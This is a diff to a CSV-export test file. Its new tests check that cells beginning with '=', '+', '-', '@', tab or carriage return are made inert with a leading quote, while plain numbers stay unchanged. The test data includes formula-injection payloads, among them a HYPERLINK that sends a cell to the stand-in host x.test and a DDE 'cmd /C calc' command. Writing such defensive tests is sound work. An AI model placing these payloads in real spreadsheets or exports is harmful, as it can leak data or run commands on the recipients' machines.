@@ -8,7 +8,7 @@ import { chartAddress, chartStep, thirdTotal } from './chart';
 import { checkPeriod, type PeriodForm } from './period';
 import { PeriodReport } from '../../../protocol/layouts';
 import { parse } from 'csv-parse/sync';
-import { csvFileName, csvText } from './csv';
+import { csvFileName, csvText, textCell } from './csv';
 import { setLanguage } from '../platform/lang/texts';
 
 vi.mock('@variant', () => ({ values: { supportEmail: 'help@example.test', chartHost: '' }, setTypeOfService() {} }));
@@ -405,16 +405,17 @@ describe('period form', () => {
 });
 
 describe('CSV export', () => {
-  it('writes a header, five quoted values a row (the user last), line feeds and no line end at the end', () => {
+  it('writes a header, five quoted values a row (the user last), each line ended by a line feed', () => {
     const text = csvText(['2024-01-02', '2 kg', '25', 'Maize', '88', '2024-01-03', '1 bag', '7.5', 'Beans', '89'], 'Wanjiku');
     expect(text).toBe(
-      '"Date","Quantity","Ksh","ItemName","User"\n"2024-01-02","2 kg","25","Maize","Wanjiku"\n"2024-01-03","1 bag","7.5","Beans","Wanjiku"',
+      '"Date","Quantity","Ksh","ItemName","User"\n"2024-01-02","2 kg","25","Maize","Wanjiku"\n"2024-01-03","1 bag","7.5","Beans","Wanjiku"\n',
     );
   });
 
   it('names its columns in Kiswahili when the page speaks it, the rows unchanged', () => {
     const fields = ['2024-01-02', '2 kg', '1,250.50', 'Maize', '88'];
     const [, ...english] = csvText(fields, 'Wanjiku').split('\n');
+    expect(english.at(-1)).toBe('');
     setLanguage('sw');
     try {
       const [header, ...rows] = csvText(fields, 'Wanjiku').split('\n');
@@ -426,7 +427,30 @@ describe('CSV export', () => {
   });
 
   it('writes empty values for a short last row and doubles inner quotes', () => {
-    expect(csvText(['d1', '1 "big" bag', '5'], '')).toBe('"Date","Quantity","Ksh","ItemName","User"\n"d1","1 ""big"" bag","5","",""');
+    expect(csvText(['d1', '1 "big" bag', '5'], '')).toBe('"Date","Quantity","Ksh","ItemName","User"\n"d1","1 ""big"" bag","5","",""\n');
+  });
+
+  it.each([
+    ['=HYPERLINK("http://x.test/?"&A1,"Maize")', '\'=HYPERLINK("http://x.test/?"&A1,"Maize")'],
+    ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['\t=1', "'\t=1"],
+    ['\r=1', "'\r=1"],
+    // plain numbers run nothing and stay numbers
+    ['-830.02', '-830.02'],
+    ['+5', '+5'],
+    ['-1,250.50', '-1,250.50'],
+    ['Maize', 'Maize'],
+    ['a=b', 'a=b'],
+  ])('a cell %j is written as %j', (cell, text) => {
+    expect(textCell(cell)).toBe(text);
+    // and read back so by a strict reader, in any column
+    const [row] = parse(csvText(['2024-01-02', cell, cell, cell, '1'], cell), { columns: true, relax_quotes: false }) as Record<
+      string,
+      string
+    >[];
+    expect(row).toEqual({ Date: '2024-01-02', Quantity: text, Ksh: text, ItemName: text, User: text });
   });
 
   it('gives files that a strict CSV reader takes back value for value', () => {
